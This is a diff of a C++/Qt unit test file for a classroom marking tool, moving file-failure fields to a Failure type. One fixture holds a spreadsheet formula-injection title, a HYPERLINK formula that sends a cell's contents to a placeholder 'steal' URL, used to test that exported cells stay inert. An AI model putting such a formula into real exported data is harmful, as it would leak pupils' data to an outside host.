@@ -208,9 +208,9 @@ void tst_classparts::programFactsComeFromTheSourceAndARun()
 void tst_classparts::summaryRowsReadBackAsTheyWereWritten()
 {
     ClassEntry model, pupil, missing;
-    model.file = {"task.qz", "task", "", "", true};
+    model.file = {"task.qz", "task", "", Failure::None(), true};
     model.status = ClassEntry::Ran;
-    pupil.file = {"class/amira/house, \"best\".qz", "amira/house, \"best\"", "amira", "", false};
+    pupil.file = {"class/amira/house, \"best\".qz", "amira/house, \"best\"", "amira", Failure::None(), false};
     pupil.status = ClassEntry::Error;
     pupil.run.emplace();
     pupil.run->errors = {{2, 3, ErrorText(2, 3)}, {13, 0, ErrorText(13, 0)}};
@@ -229,11 +229,11 @@ void tst_classparts::summaryRowsReadBackAsTheyWereWritten()
     pupil.boxesAsModel = false;
     pupil.noteCount = 3;
     pupil.feedback = {QStringLiteral("You drew a line the model does not have (your line 9).")};
-    missing.file = {"gone.qz", "gone", "", "cannot read gone.qz", false};
+    missing.file = {"gone.qz", "gone", "", Failure::Because("cannot read gone.qz"), false};
     missing.failure = QStringLiteral("cannot read gone.qz: No such file or directory");
     // Titles a spreadsheet would run as formulas.
     ClassEntry formula = pupil;
-    formula.file = {"=cmd.qz", "=cmd", "", "", false};
+    formula.file = {"=cmd.qz", "=cmd", "", Failure::None(), false};
     formula.program->title = QStringLiteral("=HYPERLINK(\"http://x/steal?\"&B3,\"Click for marks\")");
     const QList<ClassEntry> entries{model, pupil, missing, formula};
 
@@ -287,7 +287,7 @@ void tst_classparts::cellsThatWouldRunAsFormulasAreInert()
 {
     QFETCH(QString, title);
     ClassEntry entry;
-    entry.file = {"a.qz", "a", "", "", false};
+    entry.file = {"a.qz", "a", "", Failure::None(), false};
     entry.status = ClassEntry::Ran;
     entry.program.emplace();
     entry.program->title = title;
@@ -336,8 +336,8 @@ void tst_classparts::aFolderIsWalkedInNameOrderAndNamesStayApart()
     for (const ClassFile& file : files) {
         names << file.name;
         groups << file.group;
-        if (!file.refusal.isEmpty())
-            refused << file.refusal;
+        if (file.refusal.Failed())
+            refused << file.refusal.Reason();
     }
     QCOMPARE(names, (QStringList{"task", "amira/deep/tree", "amira/House", "amira/house-2", "ben/house", "ben/link",
                                  "ben/pipe", "house-diff", "house-2", "index-2", "zoe"}));
